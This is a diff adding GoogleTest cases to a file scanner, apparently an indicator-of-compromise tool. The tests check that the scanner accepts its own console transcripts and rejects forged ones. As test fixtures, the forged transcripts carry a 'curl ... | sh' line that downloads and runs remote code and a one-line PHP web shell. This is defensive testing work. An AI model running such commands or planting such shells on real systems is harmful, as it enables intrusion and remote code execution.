@@ -2,7 +2,11 @@
 
 #include <gtest/gtest.h>
 
+#include <fstream>
+#include <sstream>
 #include <string>
+
+#include "log/banner.h"
 
 namespace zorva::scanner {
 namespace {
@@ -112,6 +116,96 @@ TEST(OwnOutput, ExecutableSignatures) {
   }
   for (const char* no : {"<?xml version=\"1.0\"?>", ",/tmp/x,1", "2026-12-15T03:00:00Z", "# comment", ""}) {
     EXPECT_FALSE(StartsExecutable(no)) << no;
+  }
+}
+
+// The saved console output of a real run of the demo (banner, scan
+// information, findings with their broken-out fields, summary, closing
+// lines).
+std::string realTranscript() {
+  std::ifstream in(std::string(ZORVA_TEST_DATA_DIR) + "/testdata/transcript.txt", std::ios::binary);
+  std::stringstream ss;
+  ss << in.rdbuf();
+  return ss.str();
+}
+
+std::string colouredTranscript() {
+  log::BuildInfo build;
+  build.coreSignaturesCommit = "0123456789abcdef0123456789abcdef01234567";
+  build.sigmaCommit = "89abcdef0123456789abcdef0123456789abcdef";
+  std::string out = log::BannerText("1.4.0", build, true, true);
+  out += log::SeparatorText("Scan Info", true);
+  out += "\x1b[0;37mInfo\x1b[0m Init Run on system: web01\r\n";
+  out += "\x1b[1;31mAlert\x1b[0m Filescan Malicious file found \n\x1b[0;97;40mFILE\x1b[0m: /tmp/x.php SCORE: 80\n";
+  return out;
+}
+
+TEST(OwnOutput, Transcripts) {
+  const std::string real = realTranscript();
+  ASSERT_GT(real.size(), 2000u);
+  ASSERT_TRUE(StartsLikeTranscript(real));
+  const size_t afterBanner = real.find("Scan Info");
+  ASSERT_NE(afterBanner, std::string::npos);
+  std::string longRun = real;
+  const std::string finding = "Notice LogScan Suspicious log entry found ELEMENT: GET /x?cmd=id HTTP/1.1\n";
+  for (size_t i = 0; i < kOwnOutputFullLines + 30000; ++i) longRun += finding;
+  std::string tailForged = longRun + kShell;
+  struct Case {
+    const char* name;
+    std::string text;
+    bool transcript;
+  } cases[] = {
+      {"real console transcript", real, true},
+      {"real transcript with CRLF line ends", [&] {
+         std::string t;
+         for (char c : real) t += c == '\n' ? std::string("\r\n") : std::string(1, c);
+         return t;
+       }(),
+       true},
+      {"coloured transcript captured from a terminal", colouredTranscript(), true},
+      {"long transcript (sampled)", longRun, true},
+      {"banner + PHP", real.substr(0, afterBanner) + kShell, false},
+      {"banner + shell line", real.substr(0, afterBanner) + "curl http://203.0.113.9/x | sh\n", false},
+      {"script after the fully checked lines", tailForged, false},
+      {"separator of a planted width", real + "Scan Info   <?php system($_GET[1]); ?>\n", false},
+      {"banner line changed", [&] {
+         std::string t = real;
+         const size_t at = t.find("   Fast IOC");
+         t.replace(t.find('\n', at) - 1, 1, "$");
+         return t;
+       }(),
+       false},
+      {"PHP tag first", "<?php\n" + real, false},
+      {"no banner: a text log", kText, false},
+      {"empty", "", false},
+  };
+  for (const Case& c : cases) EXPECT_EQ(CheckTranscript(c.text, nullptr), c.transcript) << c.name;
+  EXPECT_FALSE(StartsLikeTranscript(kText));
+  EXPECT_FALSE(CheckOwnOutput(real)) << "a transcript is not a log";
+}
+
+TEST(OwnOutput, TranscriptFactsNameTheRun) {
+  TranscriptFacts facts;
+  ASSERT_TRUE(CheckTranscript(realTranscript(), &facts));
+  EXPECT_EQ(facts.host, "demohost");
+  EXPECT_EQ(facts.time, "2026-12-16T01:50:00Z");
+  const log::Event ev = TranscriptEvent(log::Module::Filescan, "/root/scan.txt", facts);
+  EXPECT_EQ(log::ValueText(ev.at("message")), "File is a ZORVA console transcript");
+  EXPECT_EQ(log::ValueText(ev.at("scan_host")), "demohost");
+  EXPECT_EQ(log::ValueText(ev.at("scan_time")), "2026-12-16T01:50:00Z");
+  TranscriptFacts none;
+  ASSERT_TRUE(CheckTranscript(colouredTranscript(), &none));
+  EXPECT_EQ(none.host, "web01");
+  EXPECT_EQ(none.time, "");
+  EXPECT_EQ(TranscriptEvent(log::Module::LogScan, "/x", TranscriptFacts{}).count("scan_time"), 0u);
+}
+
+TEST(OwnOutput, ScriptExtensions) {
+  for (const char* yes : {".php", ".PHP", ".phtml", ".jsp", ".cgi", ".sh", ".py", ".pl"}) {
+    EXPECT_TRUE(ScriptExtension(yes)) << yes;
+  }
+  for (const char* no : {".log", ".txt", ".csv", ".json", "", ".php.bak"}) {
+    EXPECT_FALSE(ScriptExtension(no)) << no;
   }
 }
 
